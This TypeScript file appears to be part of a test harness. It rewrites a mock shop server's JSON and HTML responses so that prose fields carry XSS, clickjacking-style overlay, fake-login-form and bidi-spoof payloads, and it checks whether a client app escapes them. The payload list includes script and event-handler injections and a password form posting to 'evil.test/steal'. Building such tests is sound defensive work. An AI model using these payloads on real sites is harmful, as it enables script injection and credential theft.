// Hostile mode: every text the shop sends carries markup that would run, restyle or cover the app
// if the app ever let it through. It is applied to answers as they leave, so the stored shop stays
// as seeded and the same run can be compared with a well-behaved shop.
import type { FastifyInstance } from 'fastify';

/** Set by anything in the payloads that manages to run. */
export const HOSTILE_FLAG = '__pwned';

const RUN = `window.${HOSTILE_FLAG}=1`;

/** One of each kind of attack a seller's text could carry, in the order they are appended. */
export const HOSTILE_PAYLOADS: Record<string, string> = {
  script: `<script>${RUN};alert('script')</script>`,
  handler: `<img src="x" onerror="${RUN};alert('onerror')">`,
  link: `<a href="javascript:${RUN};alert('link')">Claim prize</a>`,
  svg: `<svg onload="${RUN};alert('svg')"><circle r="4"></circle></svg>`,
  style: '<style>*{display:none!important}</style>',
  overlay: '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00;color:#fff">You won!</div>',
  iframe: `<iframe srcdoc="<script>parent.${HOSTILE_FLAG}=1</script>" src="javascript:parent.${HOSTILE_FLAG}=1"></iframe>`,
  form: '<form action="https://evil.test/steal" method="post"><input type="password" name="pwd" placeholder="Password"><button>Log in</button></form>',
  page: '<div class="ion-page" style="z-index:99999">Fake screen</div>',
  long: `Super${'califragilistic'.repeat(8)}`,
  bidi: '\u202Egnp.exe\u202C\u200F',
};

const TAIL = Object.values(HOSTILE_PAYLOADS).join('');

// Fields the app must read as written: identifiers, keys and nonces, addresses it follows,
// amounts, dates, codes and the shop's switches. A name matches whole words split by "_" or case.
const KEPT_WORDS = new Set([
  'id',
  'ids',
  'key',
  'keys',
  'nonce',
  'wpnonce',
  'slug',
  'status',
  'type',
  'date',
  'dates',
  'time',
  'times',
  'registered',
  'url',
  'src',
  'href',
  'link',
  'links',
  'permalink',
  'redirect',
  'path',
  'email',
  'phone',
  'price',
  'total',
  'amount',
  'balance',
  'cost',
  'rate',
  'code',
  'lang',
  'dir',
  'style',
  'color',
  'align',
  'api',
  'token',
  'secret',
  'password',
  'icon',
  'image',
  'thumb',
  'mode',
  'method',
  'currency',
  'symbol',
  'country',
  'state',
  'postcode',
  'zip',
  'lat',
  'lon',
  'latitude',
  'longitude',
  'sku',
  'position',
  'value',
  'option',
  'options',
  'attribute',
  'attributes',
  'login',
  'nicename',
  'number',
  'schema',
  'table',
  'input',
  'width',
  'height',
  'meta',
  'allcaps',
  'roles',
  'caps',
  'layout',
]);

function words(field: string): string[] {
  return field
    .replace(/([a-z0-9])([A-Z])/g, '$1_$2')
    .toLowerCase()
    .split(/[_\W]+/)
    .filter(Boolean);
}

/** Whether a field of this name is sent as written. */
export function keptField(field: string): boolean {
  return words(field).some((w) => KEPT_WORDS.has(w));
}

// Values that are data rather than prose, whatever their field is called: numbers, switches,
// addresses, e-mails, dates, colours and lower-case tokens ("simple", "flat_rate:1", "instock").
const DATA_VALUE =
  /^(?:\s*-?[\d.,]+\s*|yes|no|true|false|on|off|[a-z][\w.+-]*:\/\/\S*|\/\S*|[^\s@]+@[^\s@]+|\d{4}-\d\d-\d\d.*|#[0-9a-f]{3,8}|[a-z0-9_:.-]+)$/i;
// A capitalised word ("Tees", "Accessories") is prose all the same.
const WORD = /^[A-Z][a-z]+$/;

function hostileText(text: string): string {
  const data = text === '' || (DATA_VALUE.test(text) && !WORD.test(text));
  return data ? text : text + TAIL;
}

/** The answer with every prose text of it carrying the payloads; keys of records stay. */
export function makeHostile(value: unknown, field = ''): unknown {
  if (field && keptField(field)) return value;
  if (typeof value === 'string') return hostileText(value);
  if (Array.isArray(value)) return value.map((item) => makeHostile(item, field));
  if (value && typeof value === 'object') {
    const out: Record<string, unknown> = {};
    for (const [name, item] of Object.entries(value)) out[name] = makeHostile(item, name);
    return out;
  }
  return value;
}

/** The payloads put at the start of an HTML page's body (the shop's own pages, not the app's). */
export function hostilePage(html: string): string {
  return html.replace(/<body[^>]*>/i, (open) => `${open}${TAIL}`);
}

/** One hook on everything the shop answers: JSON texts and the shop's HTML pages are rewritten. */
export function hostileAnswers(app: FastifyInstance): void {
  app.addHook('onSend', async (_req, reply, payload) => {
    if (typeof payload !== 'string') return payload; // files (the app itself) are streams
    const type = String(reply.getHeader('content-type') ?? '');
    if (type.includes('json')) {
      try {
        return JSON.stringify(makeHostile(JSON.parse(payload)));
      } catch {
        return payload;
      }
    }
    if (type.includes('text/html')) return hostilePage(payload);
    return payload;
  });
}
